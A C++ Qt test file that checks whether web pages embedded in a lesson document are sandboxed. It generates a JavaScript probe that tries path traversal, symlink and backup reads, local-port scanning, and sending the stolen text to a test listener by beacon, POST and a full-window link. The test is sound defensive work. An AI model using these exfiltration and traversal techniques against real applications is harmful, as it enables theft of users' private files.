// test-needs: xvfb
// The staged program with a document that lies in a folder beside another
// document, a private text and, outside the folder, a secret. A web item's page
// of the document and a page the document opens with q.openWebFile (a press on
// a script item) try to read the other document's database, their own
// database, the private text and the secret, as files and through the local
// server (whose port a page would find by trying ports: here the test hands
// it over, with the identity the document's served pages carry), and try to
// send what they read to a listener of the test, the window's page also
// through a link its script points there for the user's next click. Each
// page says what it got by its colour or its title: its own media file, also
// through the server, and nothing else; nothing arrives at the listener.

#include "document/scrivofile.h"
#include "support/countinglistener.h"
#include "support/testenv.h"
#include "programprobe.h"
#include "xwindows.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QSqlError>
#include <QSqlQuery>
#include <QUrl>

#include <X11/keysym.h>

using zt::test::TestEnv;
using zt::xtest::XClient;

namespace {

const QColor pagereadsprogramWaiting(90, 90, 90);
const QColor pagereadsprogramClean(20, 200, 120);
const QColor pagereadsprogramLeaked(220, 30, 30);
const QColor pagereadsprogramBroken(40, 60, 220);
const QColor pagereadsprogramLinkIcon(0, 200, 220);
const QColor pagereadsprogramScriptIcon(230, 0, 230);

void pagereadsprogramWrite(const QString &path, const QByteArray &bytes)
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile f(path);
    QVERIFY(f.open(QIODevice::WriteOnly));
    QCOMPARE(f.write(bytes), qint64(bytes.size()));
}

void pagereadsprogramIcon(const QString &path, const QColor &colour)
{
    QImage icon(60, 60, QImage::Format_RGB32);
    icon.fill(colour);
    QDir().mkpath(QFileInfo(path).absolutePath());
    QVERIFY(icon.save(path));
}

bool pagereadsprogramInsert(int pageId, const QString &type, const QString &src, const QString &picture,
                            const QRect &box)
{
    QSqlQuery q;
    q.prepare(QStringLiteral("insert into items(pg_id, type, src, prev_img, left, top, width, height, layer) "
                             "values(?, ?, ?, ?, ?, ?, ?, ?, 60)"));
    for (const QVariant &v : {QVariant(pageId), QVariant(type), QVariant(src), QVariant(picture),
                              QVariant(box.left()), QVariant(box.top()), QVariant(box.width()),
                              QVariant(box.height())})
        q.addBindValue(v);
    if (!q.exec()) {
        qWarning() << q.lastError().text();
        return false;
    }
    return true;
}

// The probe's script: it waits for the server's port in its own media folder,
// reads what it may and what it may not, tries to send it out and then shows
// the outcome: CISTO (its own file read, as a file and through the server, and
// nothing else), UNIK (something else was read) or CHYBA (its own file was not).
QByteArray pagereadsprogramProbe(const QString &folderName, const QString &outside, quint16 listenerPort,
                                 const QByteArray &show)
{
    const QByteArray folder = QUrl::toPercentEncoding(folderName);
    return "<html><body style=\"margin:0;background:rgb(90,90,90)\"><div style=\"height:2000px\"></div><script>\n"
           "function read(p) { try { var r = new XMLHttpRequest(); r.open('GET', p, false); r.send(null);"
           " return r.responseText || ''; } catch (e) { return ''; } }\n"
           "function probe() {\n"
           "  var handed = read('../../../images/port.txt').split(' ');\n"
           "  var port = parseInt(handed[0], 10), id = handed[1];\n"
           "  if (!port) { setTimeout(probe, 200); return; }\n"
           "  var own = read('../../../images/vlastni.txt');\n"
           "  var served = read('http://127.0.0.1:' + port + '/' + id + '/0/" + folder + "/images/vlastni.txt');\n"
           "  var names = ['soukrome.txt', 'soused.zt', 'lekce.zt', 'images/%2e%2e/soukrome.txt',"
           " 'images/odkaz.txt', 'bak/20240105/lekce.zt'];\n"
           "  var got = [read('" + QUrl::fromLocalFile(outside).toEncoded() + "')];\n"
           "  for (var i = 0; i < names.length; ++i) {\n"
           "    got.push(read('../../../' + names[i]));\n"
           "    for (var p = port - 2; p <= port + 2; ++p)\n"
           "      for (var m = 0; m < 3; ++m)\n"
           "        got.push(read('http://127.0.0.1:' + p + '/' + id + '/' + m + '/" + folder + "/' + names[i]),"
           " read('http://127.0.0.1:' + p + '/' + m + '/" + folder + "/' + names[i]));\n"
           "  }\n"
           "  var leaked = got.join('');\n"
           "  var out = 'http://127.0.0.1:" + QByteArray::number(listenerPort) + "/';\n"
           "  var img = new Image(); img.src = out + 'leak?d=' + encodeURIComponent(leaked.substr(0, 200));\n"
           "  try { var x = new XMLHttpRequest(); x.open('POST', out + 'post', true); x.send(leaked); } catch (e) {}\n"
           "  var word = own != 'VLASTNI' || served != 'VLASTNI' ? 'CHYBA' : (leaked.length ? 'UNIK' : 'CISTO');\n"
           "  " + show + "\n"
           "}\n"
           "probe();\n"
           "</script></body></html>";
}

} // namespace

class TestPageReadsProgram : public zt::xtest::ProgramTest {
    Q_OBJECT

private slots:
    void pagesReadOnlyTheirMedia()
    {
        XClient x;
        if (!zt::xtest::requireStageAndPointer(x))
            return;
        zt::test::CountingListener listener;

        const QString base = TestEnv::freshDir(QStringLiteral("sousede"));
        const QString folder = base + QStringLiteral("/tituly");
        const QString outside = base + QStringLiteral("/tajne.txt");
        const QString path = folder + QStringLiteral("/lekce.zt");
        const QString folderName = QFileInfo(folder).fileName();
        pagereadsprogramWrite(outside, "TAJNE");
        pagereadsprogramWrite(folder + QStringLiteral("/soukrome.txt"), "SOUKROMI");
        pagereadsprogramWrite(folder + QStringLiteral("/images/vlastni.txt"), "VLASTNI");
        QVERIFY(QFile::link(folder + QStringLiteral("/soukrome.txt"), folder + QStringLiteral("/images/odkaz.txt")));
        const QByteArray colour =
            "document.body.style.background = word == 'CISTO' ? 'rgb(20,200,120)' : "
            "(word == 'UNIK' ? 'rgb(220,30,30)' : 'rgb(40,60,220)'); document.title = word;";
        pagereadsprogramWrite(folder + QStringLiteral("/swf/user_swf/sonda/index.html"),
                              pagereadsprogramProbe(folderName, outside, listener.serverPort(), colour));
        pagereadsprogramWrite(folder + QStringLiteral("/swf/user_swf/sonda/okno.html"),
                              pagereadsprogramProbe(folderName, outside, listener.serverPort(),
                                                    "document.title = 'OKNO ' + word;"
                                                    // Then a link over the whole window that the
                                                    // script points at the listener, for the
                                                    // user's next click anywhere.
                                                    "var c = document.createElement('a');"
                                                    "c.href = out + 'klik?d=' + encodeURIComponent(own + leaked);"
                                                    "c.setAttribute('style', 'position:fixed;left:0;top:0;"
                                                    "width:100%;height:100%;display:block;z-index:99');"
                                                    "c.onclick = function () { document.title = 'OKNO KLIK'; };"
                                                    "document.body.appendChild(c);"));
        // The exercise's page, served by the local server, names its port.
        pagereadsprogramWrite(folder + QStringLiteral("/swf/exc1/tmpl16.html"),
                              "<html><head><script>document.title = 'PORT ' + location.port + ' '"
                              " + location.pathname.split('/')[1];</script></head>"
                              "<body>cviceni</body></html>");
        pagereadsprogramIcon(folder + QStringLiteral("/images/cvic.png"), pagereadsprogramLinkIcon);
        pagereadsprogramIcon(folder + QStringLiteral("/images/okno.png"), pagereadsprogramScriptIcon);
        {
            zt::DocumentRecord record;
            record.name = QStringLiteral("Soused");
            zt::ScrivoFile neighbour(folder + QStringLiteral("/soused.zt"), record);
            neighbour.commit();
        }
        {
            zt::DocumentRecord record;
            record.name = QStringLiteral("Lekce");
            zt::ScrivoFile document(path, record);
            const int page = document.actPageId();
            QVERIFY(pagereadsprogramInsert(page, QStringLiteral("web"),
                                           QStringLiteral("swf/user_swf/sonda/index.html"), QString(),
                                           QRect(60, 60, 240, 160)));
            QVERIFY(pagereadsprogramInsert(page, QStringLiteral("script"),
                                           QStringLiteral("q.openWebFile('swf/user_swf/sonda/okno.html');"),
                                           QStringLiteral("images/okno.png"), QRect(360, 60, 80, 80)));
            QVERIFY(pagereadsprogramInsert(page, QStringLiteral("link"), QStringLiteral("swf/exc1/tmpl16.html"),
                                           QStringLiteral("images/cvic.png"), QRect(360, 300, 80, 80)));
            document.commit();
        }
        // A dated backup beside the document.
        QDir().mkpath(folder + QStringLiteral("/bak/20240105"));
        QVERIFY(QFile::copy(path, folder + QStringLiteral("/bak/20240105/lekce.zt")));

        probePath = TestEnv::freshDir(QStringLiteral("probe")) + QStringLiteral("/state.txt");
        commandsPath = TestEnv::freshDir(QStringLiteral("commands")) + QStringLiteral("/commands.txt");
        QProcess process;
        QVERIFY(zt::xtest::startStaged(process, {QStringLiteral("-d"), path}, probePath, commandsPath));
        zt::xtest::waitForShownPage(probePath);
        const unsigned long window = x.waitForWindow(QStringLiteral("Quorvane - lekce.zt"), 20000);
        QVERIFY2(window, "no window with the document's title");
        const QRect waiting = zt::xtest::waitForColourChange(x, pagereadsprogramWaiting, QRect(), 20000);
        QVERIFY2(!waiting.isEmpty(), "the web item's page is not on the screen");

        // The exercise link starts the local server; its page tells the port,
        // which the test leaves in the document's media for the probes.
        const QRect linkIcon = zt::xtest::waitForColourChange(x, pagereadsprogramLinkIcon, QRect(), 20000);
        QVERIFY2(!linkIcon.isEmpty(), "the exercise link is not on the screen");
        QVERIFY(zt::xtest::clickOnScreen(x, linkIcon.center()));
        const unsigned long exercise = x.waitForWindow(QStringLiteral("PORT "), 30000);
        QVERIFY2(exercise, "the exercise did not open from the local server");
        // The port and the document's identity, which the document's pages carry.
        const QString port = x.windowTitle(exercise).mid(5);
        QVERIFY2(port.section(QLatin1Char(' '), 0, 0).toInt() > 0, qPrintable(port));
        QVERIFY(x.requestClose(exercise));
        QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("PORT ")));
        pagereadsprogramWrite(folder + QStringLiteral("/images/port.txt"), port.toLatin1());

        // The web item's page: its own file, nothing else.
        QRect outcome;
        for (int i = 0; i < 300 && outcome.isEmpty(); ++i) {
            const QImage screen = x.grabScreen();
            for (const QColor &c : {pagereadsprogramClean, pagereadsprogramLeaked, pagereadsprogramBroken}) {
                if (!zt::xtest::findColour(screen, c, 6).isEmpty()) {
                    outcome = zt::xtest::findColour(screen, c, 6);
                    QVERIFY2(c == pagereadsprogramClean,
                             c == pagereadsprogramLeaked ? "the web item's page read what is not its own"
                                                         : "the web item's page did not read its own file");
                }
            }
            if (outcome.isEmpty())
                QTest::qWait(100);
        }
        QVERIFY2(!outcome.isEmpty(), "the web item's page did not finish");
        zt::xtest::saveScreenshot(x, QStringLiteral("pagereads.png"));

        // The page q.openWebFile opens in the browser window: the same.
        const QRect scriptIcon = zt::xtest::findColour(x.grabScreen(), pagereadsprogramScriptIcon, 10);
        QVERIFY2(!scriptIcon.isEmpty(), "the script item is not on the screen");
        QVERIFY(zt::xtest::clickOnScreen(x, scriptIcon.center()));
        unsigned long browser = 0;
        for (int i = 0; i < 300 && !browser; ++i) {
            for (const char *word : {"OKNO CISTO", "OKNO UNIK", "OKNO CHYBA"})
                if (!browser)
                    browser = x.waitForWindow(QLatin1String(word), 100);
        }
        QVERIFY2(browser, "the page of q.openWebFile did not finish");
        QCOMPARE(x.windowTitle(browser), QStringLiteral("OKNO CISTO"));
        // The second press, in the window: it reaches the page, and its link,
        // which the script wrote, takes nothing anywhere.
        const QPoint middle = x.windowPosition(browser) + QPoint(x.windowSize(browser).width() / 2,
                                                                 x.windowSize(browser).height() / 2);
        QVERIFY(zt::xtest::clickOnScreen(x, middle));
        QVERIFY2(x.waitForWindow(QStringLiteral("OKNO KLIK"), 20000), "the click did not reach the page");
        QVERIFY(x.requestClose(browser));
        QVERIFY(zt::xtest::waitUntilGone(x, QStringLiteral("OKNO")));

        // Nothing arrived at the listener.
        QTest::qWait(500);
        QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));

        QVERIFY(x.requestClose(window));
        if (x.waitForWindow(QStringLiteral("Uložení změn"), 3000))
            QVERIFY(x.tapKey(XK_Return));
        QVERIFY2(process.waitForFinished(30000), "the program did not end");
        QCOMPARE(process.exitCode(), 0);
        QTest::qWait(200);
        QVERIFY2(listener.paths().isEmpty(), qPrintable(listener.paths().join(QLatin1Char(' '))));
    }
};

ZT_TEST_MAIN(TestPageReadsProgram)
#include "tst_pagereadsprogram.moc"
